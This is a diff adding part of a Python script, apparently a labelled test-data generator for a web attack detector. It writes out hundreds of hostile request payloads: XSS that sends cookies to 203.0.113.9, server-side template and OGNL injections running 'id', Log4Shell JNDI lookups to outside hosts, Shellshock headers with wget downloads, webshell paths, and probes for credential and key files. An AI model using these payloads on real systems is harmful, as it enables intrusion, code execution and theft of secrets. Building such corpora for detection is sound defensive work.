+            v = enc(p, safe="=/()'`;:").replace("%20", "+")
+        add("xss", rnd.choice(xss_ctx) + v)
+for p in xss_js:
+    for m in rnd.sample(["raw", "enc", "partial"], 2):
+        if m == "raw":
+            v = plus(p).replace('"', "%22").replace("#", "%23")
+        elif m == "enc":
+            v = fullenc(p)
+        else:
+            v = enc(p, safe="=/()'`;:,").replace("%20", "+")
+        add("xss", rnd.choice(xss_ctx) + v)
+for req in [
+    "/%3Cscript%3Ealert(1)%3C/script%3E", "/<script>alert(1)</script>.html", "/search/%22%3E%3Csvg%20onload%3Dalert(1)%3E",
+    "/index.php/%22%3E%3Cscript%3Ealert(document.domain)%3C%2Fscript%3E", "/wp-admin/admin.php?page=x&tab=%22%3E%3Cimg+src%3Dx+onerror%3Dalert(1)%3E",
+    "/?%27%22--%3E%3C/style%3E%3C/script%3E%3Cscript%3Ealert(0x0003C4)%3C/script%3E", "/?q=%253Cscript%253Ealert(1)%253C%252Fscript%253E",
+    "/?q=%25253Cscript%25253E", "/?q=%C0%BCscript%C0%BEalert(1)%C0%BC/script%C0%BE", "/?q=%E0%80%BCscript%E0%80%BE",
+    "/?callback=alert(1)//", "/jsonp?callback=alert%281%29%3B", "/?url=javascript%3Aalert%28document.cookie%29",
+    "/?next=javascript:fetch('//203.0.113.9?'+document.cookie)", "/?lang=en%22%20onmouseover%3D%22alert(1)",
+    "/page?x=%22%20style%3D%22animation-name:rotation%22%20onanimationstart%3D%22alert(1)", "/p?x=%27%20onpointerover%3D%27alert(1)",
+    "/p?x=xss%22%20onauxclick=alert(1)%20", "/p?x=%3Cimg%2Fsrc%3D%22x%22%2Fonerror%3D%22alert(1)%22%3E", "/p?x=%3Csvg%2Fonload%3Dalert%281%29%3E",
+    "/p?x=%3CiMg%20SrC%3Dx%20OnErRoR%3Dalert(1)%3E", "/p?x=%3C%2Fscript%3E%3Cscript%3Ealert(1)%3C%2Fscript%3E", "/p?x=%3C!--%3E%3Csvg%20onload=alert(1)%3E",
+    "/p?msg=%3Cimg%20src%3D1%20onerror%3Ddocument.location%3D%27%2F%2F203.0.113.9%2F%3Fc%3D%27%2Bdocument.cookie%3E",
+    "/p?x=%22%3E%3Ciframe%20srcdoc%3D%22%26lt%3Bscript%26gt%3Balert(1)%26lt%3B%2Fscript%26gt%3B%22%3E",
+    "/p?x=%3Cinput%20type%3Dhidden%20accesskey%3DX%20onclick%3Dalert(1)%3E", "/p?q=%22%3E%3Cbody%2Fonload%3Dalert(1)%3E",
+    "/p?name=%3Cscript%20src%3Dhttps%3A%2F%2Fxss.example%2Fa.js%3E%3C%2Fscript%3E", "/p?x=%3Cdiv%20onmouseenter%3Dalert(1)%3E",
+]:
+    add("xss", req)
+
+# ---------------------------------------------------------------- ssi / template / expression injection
+ssi = [
+    "<!--#exec cmd=\"ls\"-->", "<!--#exec cmd=\"id\"-->", "<!--#include virtual=\"/etc/passwd\"-->", "<!--#include file=\"../../web.config\"-->",
+    "<!--#echo var=\"DOCUMENT_ROOT\"-->", "<!--#printenv-->", "<!--#exec cgi=\"/cgi-bin/test.cgi\"-->", "<!--#config errmsg=\"x\"-->",
+    "<!--#set var=\"x\" value=\"y\"-->", "<!--#fsize file=\"index.php\"-->",
+]
+tpl = [
+    "{{7*7}}", "{{7*'7'}}", "${7*7}", "#{7*7}", "*{7*7}", "@(7*7)", "{{=7*7}}", "${{7*7}}", "[[${7*7}]]", "<%= 7*7 %>", "{{1337*1337}}",
+    "{{config}}", "{{config.items()}}", "{{self.__init__.__globals__}}", "{{''.__class__.__mro__[1].__subclasses__()}}",
+    "{{request.application.__globals__.__builtins__.__import__('os').popen('id').read()}}", "{{lipsum.__globals__['os'].popen('id').read()}}",
+    "{{cycler.__init__.__globals__.os.popen('id').read()}}", "{{[].__class__.__base__.__subclasses__()}}", "{{get_flashed_messages.__globals__}}",
+    "${T(java.lang.Runtime).getRuntime().exec('id')}", "#{T(java.lang.Runtime).getRuntime().exec('id')}", "*{T(java.lang.System).getenv()}",
+    "__${T(java.lang.Runtime).getRuntime().exec('id')}__::.x", "${\"freemarker.template.utility.Execute\"?new()(\"id\")}",
+    "<#assign ex=\"freemarker.template.utility.Execute\"?new()>${ex(\"id\")}", "#set($x='')#set($rt=$x.class.forName('java.lang.Runtime'))",
+    "$class.inspect(\"java.lang.Runtime\").type.getRuntime().exec(\"id\")", "{php}echo `id`;{/php}", "{$smarty.version}",
+    "{system('id')}", "{{_self.env.registerUndefinedFilterCallback(\"exec\")}}{{_self.env.getFilter(\"id\")}}", "{{['id']|filter('system')}}",
+    "{{constructor.constructor('alert(1)')()}}", "{{$on.constructor('alert(1)')()}}", "{{range.constructor(\"return this\")()}}",
+    "${@java.lang.Runtime@getRuntime().exec('id')}", "%{(#_='multipart/form-data').(#dm=@ognl.OgnlContext@DEFAULT_MEMBER_ACCESS)}",
+    "%{#context['xwork.MethodAccessor.denyMethodExecution']=false}", "${(#a=@org.apache.commons.io.IOUtils@toString(@java.lang.Runtime@getRuntime().exec('id').getInputStream()))}",
+    "${script:javascript:java.lang.Runtime.getRuntime().exec('id')}", "${url:UTF-8:http://203.0.113.9/}", "${dns:address|203.0.113.9}",
+    "{{#with \"s\" as |string|}}{{/with}}", "{% import os %}{{ os.popen('id').read() }}", "{%25+debug+%25}", "${{<%[%'\"}}%\\.",
+    "#{7*7}[[${7*7}]]", "{{4*4}}[[5*5]]", "${7777*7777}", "{{9*9}}", "<%=system('id')%>", "{{request|attr('application')}}",
+    "${{''.__class__.__mro__[2].__subclasses__()}}", "${T(org.springframework.util.StreamUtils).copyToString(T(java.lang.Runtime).getRuntime().exec('id').getInputStream(),T(java.nio.charset.Charset).forName('UTF-8'))}",
+    "class.module.classLoader.resources.context.parent.pipeline.first.pattern=x", "?class.classLoader.URLs[0]=x", "${sessionScope}", "${applicationScope}",
+    "${pageContext.request.serverName}", "${header}", "${param.x}", "#{session.invalidate()}", "${facesContext.externalContext}",
+    "(#_memberAccess['allowStaticMethodAccess']=true)", "${''.getClass().forName('java.lang.Runtime')}", "@{7*7}", "{{'a'.toUpperCase()}}",
+]
+ssi_ctx = ["/page.shtml?name=", "/search?q=", "/greet?name=", "/preview?tpl=", "/email/render?subject=", "/?msg=", "/profile?display=",
+           "/api/v2/report?title=", "/render.action?id=", "/login.action?redirect:", "/product?desc=", "/error?text="]
+for p in ssi:
+    for m in ["raw", "enc", "partial"]:
+        if m == "raw":
+            v = plus(p).replace('"', "%22").replace("#", "%23")
+        elif m == "enc":
+            v = fullenc(p)
+        else:
+            v = enc(p, safe='=/!-"').replace("%20", "+")
+        add("ssi-template", rnd.choice(ssi_ctx) + v)
+for p in tpl:
+    for m in rnd.sample(["raw", "enc", "enc", "partial"], 2):
+        if m == "raw":
+            v = plus(p).replace('"', "%22").replace("#", "%23").replace("%", "%25") if "%{" not in p else plus(p).replace('"', "%22").replace("#", "%23")
+        elif m == "enc":
+            v = fullenc(p)
+        else:
+            v = enc(p, safe="{}$()[]'*.=").replace("%20", "+")
+        add("ssi-template", rnd.choice(ssi_ctx) + v)
+for req in [
+    "/%24%7B%40java.lang.Runtime%40getRuntime%28%29.exec%28%22id%22%29%7D/",
+    "/${(#a=@org.apache.commons.io.IOUtils@toString(@java.lang.Runtime@getRuntime().exec(%22id%22).getInputStream(),%22utf-8%22)).(@com.opensymphony.webwork.ServletActionContext@getResponse().setHeader(%22X-Cmd-Response%22,#a))}/",
+    "/index.action?redirect:${%23a%3d(new%20java.lang.ProcessBuilder(new%20java.lang.String[]{'id'})).start()}",
+    "/struts2-showcase/%25%7B%28%23dm%3D@ognl.OgnlContext@DEFAULT_MEMBER_ACCESS%29%7D/actionChain1.action",
+    "/?x=${jndi:ldap://203.0.113.9/a}".replace("jndi", "env:USER"), "/?name={{7*7}}", "/?name=%7B%7B7*7%7D%7D", "/?name=$%7B7*7%7D",
+    "/?name=%24%7B7*7%7D", "/?name=%23%7B7*7%7D", "/?q=%7B%7Bconfig.__class__.__init__.__globals__%5B'os'%5D.popen('id').read()%7D%7D",
+    "/hello?name=%7B%25%20for%20x%20in%20().__class__.__base__.__subclasses__()%20%25%7D", "/?p=%7B%7B''.__class__%7D%7D",
+    "/pages/createpage-entervariables.action?SpaceKey=x&queryString=%5cu0027%2b%7bClass.forName%28%5cu0027javax.script.ScriptEngineManager%5cu0027%29%7d%2b%5cu0027",
+    "/template?content=%3C%23assign%20ex%3D%22freemarker.template.utility.Execute%22%3Fnew()%3E",
+    "/cgi-bin/ssi.cgi?x=%3C!--%23exec%20cmd=%22/bin/cat%20/etc/passwd%22--%3E", "/ssi.shtml?q=%3C%21--%23include+virtual%3D%22%2Fetc%2Fpasswd%22--%3E",
+    "/x?e=%23%7Bfacescontext.externalcontext.redirect('//203.0.113.9')%7D", "/x?v=%24%7BT(java.lang.Runtime).getRuntime().exec('id')%7D",
+]:
+    add("ssi-template", req)
+
+# ---------------------------------------------------------------- JNDI lookups
+jndi = [
+    "${jndi:ldap://203.0.113.9:1389/a}", "${jndi:ldaps://x.oast.example/a}", "${jndi:rmi://198.51.100.7:1099/Exploit}", "${jndi:dns://x.oast.example}",
+    "${jndi:iiop://203.0.113.4/a}", "${jndi:corba://203.0.113.4/a}", "${jndi:nds://203.0.113.4/a}", "${jndi:http://203.0.113.4/a}",
+    "${${lower:j}ndi:ldap://203.0.113.9/a}", "${${::-j}${::-n}${::-d}${::-i}:${::-l}${::-d}${::-a}${::-p}://203.0.113.9/a}",
+    "${${env:BARFOO:-j}ndi${env:BARFOO:-:}${env:BARFOO:-l}dap${env:BARFOO:-:}//203.0.113.9/a}", "${j${::-n}di:ldap://203.0.113.9/a}",
+    "${${upper:j}ndi:${upper:l}dap://203.0.113.9/a}", "${jndi:${lower:l}${lower:d}a${lower:p}://203.0.113.9/a}",
+    "${${::-j}ndi:rmi://203.0.113.9/a}", "${jn${lower:d}i:ldap://203.0.113.9/a}", "${jndi:ldap://${env:USER}.x.oast.example/a}",
+    "${jndi:ldap://${sys:java.version}.x.oast.example/a}", "${jndi:ldap://${hostName}.x.oast.example/a}", "${${date:'j'}${date:'n'}${date:'d'}${date:'i'}:ldap://203.0.113.9/a}",
+    "${jndi:ldap://127.0.0.1#x.oast.example/a}", "${${base64:JHtqbmRpOmxkYXA6Ly94Lm9hc3QuZXhhbXBsZS9hfQ==}}", "${j${k8s:k5:-ND}i:ldap://203.0.113.9/a}",
+    "${j${main:\\k5:-Nd}i${spring:k5:-:}ldap://203.0.113.9/a}", "${${ctx:foo:-j}ndi:ldap://203.0.113.9/a}", "${jndi:ldap://[::1]:1389/a}",
+]
+jndi_ctx = ["/", "/?x=", "/search?q=", "/api/login?user=", "/$", "/?id=", "/solr/admin/cores?action=", "/websso/SAML2/SSO/vsphere.local?SAMLRequest=",
+            "/login?redirect=", "/?test="]
+for p in jndi:
+    for m in ["raw", "enc", "partial", "dbl"]:
+        if m == "raw":
+            v = p.replace("#", "%23")
+        elif m == "enc":
+            v = fullenc(p)
+        elif m == "dbl":
+            v = dblenc(p)
+        else:
+            v = p.replace("{", "%7B").replace("}", "%7D").replace("#", "%23")
+        c = rnd.choice(jndi_ctx)
+        if c == "/$":
+            c = "/"
+        add("jndi", c + v)
+
+# ---------------------------------------------------------------- null bytes
+for req in [
+    "/download.php?file=report.pdf%00.jpg", "/index.php?page=about%00", "/view?f=/etc/passwd%00", "/upload/shell.php%00.png", "/x.asp%00.txt",
+    "/include.php?inc=config.inc%00", "/img.php?src=../config.php%00.gif", "/?lang=en%00", "/template?name=header.tpl%00.html",
+    "/read?file=secret.txt%2500", "/x?file=a.php\\0.jpg", "/x?name=a%u0000.jpg", "/file?f=test.php%c0%80.jpg", "/cgi-bin/show.pl?f=data%00|id|",
+    "/q?doc=manual%00.pdf", "/a.jsp%00", "/a.php%00.html", "/photo?name=cat.jpg%00.php", "/site/%00/admin", "/modules.php?name=Forums%00",
+    "/lang.php?l=../../../../etc/hosts%00", "/preview?file=index%00.txt", "/x?path=x%00y", "/?file=%00/etc/passwd", "/api/file?n=a%2500b",
+    "/view.cgi?page=readme%00", "/index.cgi?f=%00", "/loader.php?mod=user%00.inc", "/%00.jsp", "/WEB-INF/web.xml%00",
+]:
+    add("nullbyte", req)
+
+# ---------------------------------------------------------------- shellshock
+ss_cmd = ["echo;/bin/cat/etc/passwd", "/bin/bash -c 'id'", "echo; echo vulnerable", "/usr/bin/wget http://203.0.113.9/x -O /tmp/x",
+          "/bin/sleep 10", "ping -c 1 198.51.100.4", "echo Content-Type: text/plain; echo; id"]
+ss_head = ["() { :; };", "() { :;};", "() { _; } >_[$($())] {", "() { ignored; };", "(){ :; };", "() { 0; };", "() { :; }; ",
+           "() { x() { _; }; x() { _; } <<a; };"]
+ss_ctx = ["/cgi-bin/status", "/cgi-bin/test.cgi", "/cgi-bin/admin.cgi", "/cgi-sys/defaultwebpage.cgi", "/cgi-bin/bash", "/cgi-bin/printenv",
+          "/cgi-bin/hello.sh", "/cgi-bin/php.cgi"]
+for i, h in enumerate(ss_head):
+    for c in rnd.sample(ss_cmd, 3):
+        p = h + " " + c
+        for m in rnd.sample(["plus", "pct", "full"], 2):
+            if m == "plus":
+                v = plus(p).replace("{", rnd.choice(["{", "%7B"])).replace("}", rnd.choice(["}", "%7D"]))
+            elif m == "pct":
+                v = pct20(p)
+            else:
+                v = fullenc(p)
+            add("shellshock", rnd.choice(ss_ctx) + rnd.choice(["?", "?x=", "/", "?q="]) + v)
+
+# ---------------------------------------------------------------- webshells
+shells = ["c99.php", "r57.php", "shell.php", "cmd.php", "wso.php", "b374k.php", "alfa.php", "up.php", "sh3ll.php", "indoxploit.php",
+          "mini.php", "priv8.php", "wso2.php", "404.php?pass=x", "0x.php", "leaf.php", "shell.aspx", "cmd.asp", "cmd.aspx", "cmd.jsp",
+          "shell.jsp", "jspspy.jsp", "webshell.php", "xleet.php", "marijuana.php", "lufix.php", "symlink.php", "phpspy.php", "bypass.php",
+          "c100.php", "fx29.php", "madspot.php", "tools.php?cmd=id", "ak74.php", "simple-backdoor.php", "x.php?cmd=id", "b.php?c=whoami",
+          "ALFA_DATA/alfacgiapi/perl.alfa", "alfacgiapi/", "wp-content/uploads/shell.php", "wp-content/plugins/hello.php?cmd=id",
+          "uploads/cmd.php?cmd=ls", "images/shell.php", "tmp/sh.php", "cache/x.php?exec=id", "shell.php?cmd=cat+/etc/passwd",
+          "cmd.jsp?cmd=whoami", "cmd.aspx?cmd=dir", "backdoor.php", "r00t.php", "hacked.php", "k2ll33d.php", "zone-h.php", "aspxspy.aspx",
+          "ASPXSpy2.aspx", "devshell.php", "phpshell.php", "shell.phtml", "uploader.php", "wp-admin/css/colors/blue/admin.php?p=",
+          "wp-includes/Text/Diff/Renderer/shell.php", "images/stories/cmd.php", "components/com_jce/shell.php", "administrator/cmd.php",
+          "xmlrpc.php?cmd=id", "readme.php?cmd=uname", "config.php?c=ls", "index.php?cmd=id", "s.php?x=passthru", "gel4y.php",
+          "chitoge.php", "wp-content/themes/twentytwenty/404.php?cmd=id", "vendor/cmd.php", "mar.php", "ws.php", "wp-conf.php",
+          "dz.php", "cmd.cfm?cmd=dir", "cmdasp.asp", "cfexec.cfm", "JspSpy.jsp", "browser.jsp?path=/", "shell.cgi?cmd=id", "perl.alfa",
+          "1.php?cmd=echo+hi", "a.php?c=system", "bk.php", "fm.php?path=/", "filesman.php", "tinyfilemanager.php",
+          "assets/global/plugins/jquery-file-upload/server/php/files/shell.php"]
+for s in shells:
+    add("webshell", "/" + s)
+for req in ["/shell.php?act=cmd&c=id", "/c99.php?act=ls&d=/var/www", "/r57.php?cmd=id", "/wso.php?a=FilesMan", "/up.php?pass=123&cmd=ls",
+            "/x.php?eval=phpinfo();", "/index.php?x=passthru('id');", "/?shell_exec=id", "/cmd.php?command=whoami", "/a.php?system=ls",
+            "/wp-content/uploads/2024/05/cmd.php?cmd=curl+http://203.0.113.9/x", "/.well-known/shell.php", "/.well-known/acme-challenge/up.php",
+            "/cgi-bin/shell.sh?cmd=id", "/upload/1.asp;.jpg", "/uploads/x.php.jpg?cmd=id", "/files/x.asa", "/wp-content/plugins/akismet/cmd.php",
+            "/x.jsp?pwd=023&i=ls", "/images/s.php?s=eval", "/?a=assert&b=phpinfo()", "/?c=@eval($_POST[x]);", "/ajax.php?f=base64_decode"]:
+    add("webshell", req)
+
+# ---------------------------------------------------------------- scanners / exploit probes
+scanner = [
+    "/w00tw00t.at.ISC.SANS.DFind:)", "/w00tw00t.at.blackhats.romanian.anti-sec:)", "/nessus-check.php", "/NessusTest.html",
+    "/acunetix-wvs-test-for-some-inexistent-file", "/nikto-test-404.html", "/?nikto=1", "/appscan_fingerprint/mac_address",
+    "/sqlmap/test", "/netsparker-404-test", "/vendor/phpunit/phpunit/src/Util/PHP/eval-stdin.php", "/phpunit/src/Util/PHP/eval-stdin.php",
+    "/lib/phpunit/phpunit/src/Util/PHP/eval-stdin.php", "/_ignition/execute-solution", "/HNAP1/", "/boaform/admin/formLogin",
+    "/GponForm/diag_Form?images/", "/invoker/JMXInvokerServlet", "/jmx-console/HtmlAdaptor?action=inspectMBean", "/web-console/ServerInfo.jsp",
+    "/manager/html", "/manager/text/list", "/host-manager/html", "/wls-wsat/CoordinatorPortType", "/_async/AsyncResponseService",
+    "/console/css/%252e%252e%252fconsole.portal", "/solr/admin/cores?action=STATUS&wt=json", "/solr/admin/info/system?wt=json",
+    "/actuator/env", "/actuator/heapdump", "/actuator/gateway/routes", "/actuator/jolokia", "/actuator/logfile", "/actuator/mappings",
+    "/actuator/configprops", "/actuator/threaddump", "/actuator/httptrace", "/jolokia/list", "/jolokia/exec/x",
+    "/+CSCOT+/translation-table?type=mst&textdomain=/%2bCSCOE%2b/portal_inc.lua&default-language&lang=../",
+    "/mgmt/tm/util/bash", "/tmui/login.jsp/..;/tmui/locallb/workspace/fileRead.jsp?fileName=/etc/passwd",
+    "/owa/auth/x.js", "/autodiscover/autodiscover.json?@zdi/Powershell", "/mapi/nspi/?&Email=autodiscover/autodiscover.json%3F@evil.example",
+    "/ecp/DDI/DDIService.svc/GetList", "/Telerik.Web.UI.WebResource.axd?type=rau", "/Telerik.Web.UI.DialogHandler.aspx",
+    "/cgi-bin/test-cgi", "/cgi-bin/printenv", "/cgi-bin/php-cgi", "/?XDEBUG_SESSION_START=phpstorm", "/debug/pprof/",
+    "/_profiler/phpinfo", "/telescope/requests", "/elmah.axd", "/trace.axd", "/server-info", "/phpinfo.php", "/info.php",
+    "/phpmyadmin/scripts/setup.php", "/pma/index.php", "/myadmin/scripts/setup.php", "/phpMyAdmin-4.9.0/index.php", 
+    "/adminer.php", "/wp-content/plugins/wp-file-manager/lib/php/connector.minimal.php", "/wp-content/plugins/revslider/temp/update_extract/",
+    "/wp-admin/admin-ajax.php?action=revslider_show_image&img=../wp-config.php", 
+    "/index.php?option=com_jce&task=plugin&plugin=imgmanager&file=imgmanager&version=1576&cid=20", "/user/register?element_parents=account/mail/%23value&ajax_form=1&_wrapper_format=drupal_ajax",
+    "/CFIDE/administrator/enter.cfm", "/CFIDE/adminapi/base.cfc?wsdl", "/cgi-bin/luci", "/setup.cgi?next_file=netgear.cfg",
+    "/nacos/v1/auth/users?pageNo=1&pageSize=9", "/druid/index.html", "/api/jsonws/invoke", "/jenkins/script", 
+    "/hudson/script", "/computer/(master)/scriptText", "/evox/about", "/sdk/vimServiceVersions.xml", "/ui/vropspluginui/rest/services/uploadova",
+    
+    "/api/v1/totp/user-backup-code/../../system/system-information", 
+    "/.well-known/security.txt/../../etc/passwd", "/wp-login.php?action=register&x=nikto", 
+    "/public/index.php?s=index/think\\app/invokefunction", "/ThinkPHP/Public/", "/?a=fetch&content=die(@md5(HelloThinkCMF))",
+    "/stalker_portal/server/tools/auth_simulator.php", "/mifs/.;/services/LogService", "/struts2-showcase/index.action",
+    "/cgi-bin/nslookup.cgi", "/api/v2/cmdb/system/admin/admin", "/ReportServer/Pages/ReportViewer.aspx", "/sitecore/shell/ClientBin/Reporting/Report.ashx",
+    "/.%2e/.%2e/.%2e/.%2e/etc/passwd", "/cacti/cmd.php", 
+    "/ws_utc/resources/setting/options/general",
+    "/bea_wls_deployment_internal/DeploymentService", "/uddiexplorer/SearchPublicRegistries.jsp", "/servlet/SnoopServlet",
+    "/examples/servlets/servlet/SessionExample", "/server-status?refresh=5", "/cgi-bin/awstats.pl?config=x",
+    "/horde/imp/test.php", "/typo3/install.php", "/install.php?step=1", "/setup.php", "/wizard/index.php", 
+    "/app/etc/local.xml", "/downloader/index.php", "/index.php/admin/Cms_Wysiwyg/directive/index/",
+    "/.git/HEAD", "/.svn/wc.db", "/.hg/requires", "/.bzr/README",
+    "/backup.tar.gz", "/www.zip", "/site.tar.gz", "/db.sql", "/dump.sql.gz", "/database.sql", "/backup/db.sql",
+    "/oastify.com/x", "/?test=x.burpcollaborator.net", "/?q=x.interact.sh", "/?d=x.dnslog.cn", "/?u=x.ceye.io",
+]
+for s in scanner:
+    add("scanner", s)
+
+# ---------------------------------------------------------------- sensitive files (direct requests)
+sens = [
+    "/.env", "/.env.local", "/.env.production", "/.env.bak", "/api/.env", "/laravel/.env", "/backend/.env", "/.git/config", "/.git/index",
+    "/.git/logs/HEAD", "/.gitconfig", "/.svn/entries", "/.htaccess", "/.htpasswd", "/.htaccess.bak", "/.DS_Store",
+    "/web.config", "/Web.config", "/WEB-INF/web.xml", "/WEB-INF/classes/application.properties", "/META-INF/MANIFEST.MF",
+    "/wp-config.php.bak", "/wp-config.php~", "/wp-config.php.save", "/wp-config.old", "/wp-config.txt", "/.wp-config.php.swp",
+    "/config.php.bak", "/configuration.php~", "/config.inc.php.old", "/settings.php.bak", "/LocalSettings.php.bak",
+    "/.aws/credentials", "/.aws/config", "/.ssh/id_rsa", "/.ssh/id_rsa.pub", "/.ssh/authorized_keys", "/id_rsa", "/id_dsa",
+    "/.bash_history", "/.zsh_history", "/.mysql_history", "/.psql_history", "/.npmrc", "/.pypirc", "/.netrc", "/.docker/config.json",
+    "/.kube/config", "/docker-compose.yml", "/docker-compose.override.yml", "/.dockerenv", "/.travis.yml", "/.gitlab-ci.yml",
+    "/.circleci/config.yml", "/.vscode/sftp.json", "/sftp-config.json", "/.ftpconfig", "/.idea/workspace.xml", "/.remote-sync.json",
+    "/server.key", "/privatekey.pem", "/server.pem", "/cert.key", "/ssl/private.key", "/etc/passwd", "/etc/shadow",
+    "/?file=/etc/passwd", "/download?path=/etc/shadow", "/view?f=/proc/self/environ", "/read?file=C:\\windows\\win.ini", "/get?file=c:/boot.ini",
+    "/?page=/etc/passwd", "/show?f=/etc/hosts", "/load?file=%2Fetc%2Fpasswd", "/load?file=%2fetc%2fshadow", "/x?f=/windows/win.ini",
+    "/config/database.yml", "/config/secrets.yml", "/config/master.key", "/app/config/parameters.yml", "/storage/logs/laravel.log",
+    "/application.yml", "/application.properties", "/appsettings.json", "/appsettings.Development.json", "/secrets.json", "/credentials.json",
+    "/phpinfo.php", "/info.php", "/test.php", "/php_info.php", "/composer.lock", 
+    "/nohup.out", "/wp-content/debug.log", 
+    "/var/log/auth.log", "/proc/self/environ", "/.config/gcloud/credentials.db", "/.s3cfg",
+    "/.boto", "/.terraform/terraform.tfstate", "/terraform.tfstate", "/.git-credentials", "/.hgrc", "/.viminfo",
+    "/web.config.bak", "/global.asa", "/global.asax", "/WEB-INF/applicationContext.xml", 
+    "/database.yml", "/db.sqlite3", "/database.sqlite", "/users.db", "/data.mdb", "/admin.mdb", "/backup.zip", "/backup.sql",
+    "/dump.sql", "/site-backup.tar.gz", "/.well-known/../.env", "/%2e%65%6e%76", "/.%65nv", "/.git%2fconfig", "/.Git/config",
+]
+for s in sens:
+    add("sensitive-file", s)
+
+# ---------------------------------------------------------------- overflow
+for n in [300, 600, 1100, 2000, 4000]:
+    add("overflow", "/" + "A" * n)
+    add("overflow", "/cgi-bin/search.cgi?q=" + "A" * n)
+for req in [
+    "/default.ida?" + "N" * 224 + "%u9090%u6858%ucbd3%u7801%u9090%u6858%ucbd3%u7801%u9090%u6858%ucbd3%u7801%u9090%u9090%u8190%u00c3%u0003%u8b00%u531b%u53ff%u0078%u0000%u00=a",
+    "/default.ida?" + "X" * 224 + "%u9090%u6858%ucbd3%u7801%u9090%u6858%ucbd3%u7801%u9090%u6858%ucbd3%u7801%u9090%u9090%u8190%u00c3%u0003%u8b00%u531b%u53ff%u0078%u0000%u00=a",
+    "/x.ida?" + "%u9090" * 40, "/search?q=" + "%90" * 120, "/a?b=" + "%41" * 200, "/a?b=" + "%u4141" * 100, "/a?b=" + "\\x41" * 100,
+    "/a?b=" + "\\x90" * 64 + "\\x31\\xc0\\x50\\x68", "/a?" + "%25n" * 50, "/" + "../" * 120 + "etc/passwd", "/" + "./" * 200,
+    "/" + "/" * 300, "/cgi-bin/" + "B" * 800, "/scripts/" + "%u0041" * 150, "/x?" + "%00" * 100, "/x?id=" + "9" * 1100,
+    "/p?q=" + "%ff" * 400, "/?" + "A=" * 600, "/" + "%2e" * 500, "/iisadmin/" + "C" * 2048, "/a.htr?" + "Z" * 600,
+    "/?" + "%u9090%u6858" * 20, "/x?s=" + "0x90" * 200, "/login?user=" + "a" * 5000, "/x?" + "%c0%af" * 150,
+    "/vti_bin/" + "\\x90\\x90\\x90" * 20, "/" + "AAAA%n" * 80, "/" + "%20" * 700,
+]:
+    add("overflow", req)
+
+# ---------------------------------------------------------------- format string
+for req in ["/cgi-bin/a.cgi?%n%n", "/?%s%s%s%s", "/x?q=%x%x%x%x", "/x?user=%08x.%08x.%08x.%08x", "/x?a=%p%p%p%p", "/x?a=%n%n%n%n%n",
+            "/x?name=%s%s%s%n", "/x?a=%25n%25n", "/x?a=%25s%25s%25s", "/x?a=%x.%x.%x.%x", "/x?a=%.16705u%2$hn", "/x?q=AAAA%08x%08x%08x%n",
+            "/x?q=%d%d%d%d", "/x?q=%c%c%c%c", "/x?q=%u%u%u", "/x?q=%1$s", "/x?q=%99999999s", "/x?q=%2525n%2525n", "/x?q=%s.%s.%s",
+            "/cgi-bin/view.cgi?file=%n%s%n", "/x?a=%hn%hn", "/x?a=%lx%lx%lx", "/x?a=%10$n", "/x?a=|%x|%x|%x|", "/x/%s/%s/%s",
+            "/?x=%i%i%i", "/search?q=%25x%25x%25x", "/x?q=%08x%08x%08x", "/x?q=%n", "/x?q=%5$x", "/x?q=%.500d%n"]:
+    add("format-string", req)
+
+# dedupe, keep order
+seen = set()
+lines = []
+for c, r in out:
+    if r in seen:
+        continue
+    seen.add(r)
+    lines.append(f"{c}\t{r}")
+with open(sys.argv[1], "w", newline="\n") as f:
+    f.write("\n".join(lines) + "\n")
+print(len(lines), "attack lines", file=sys.stderr)
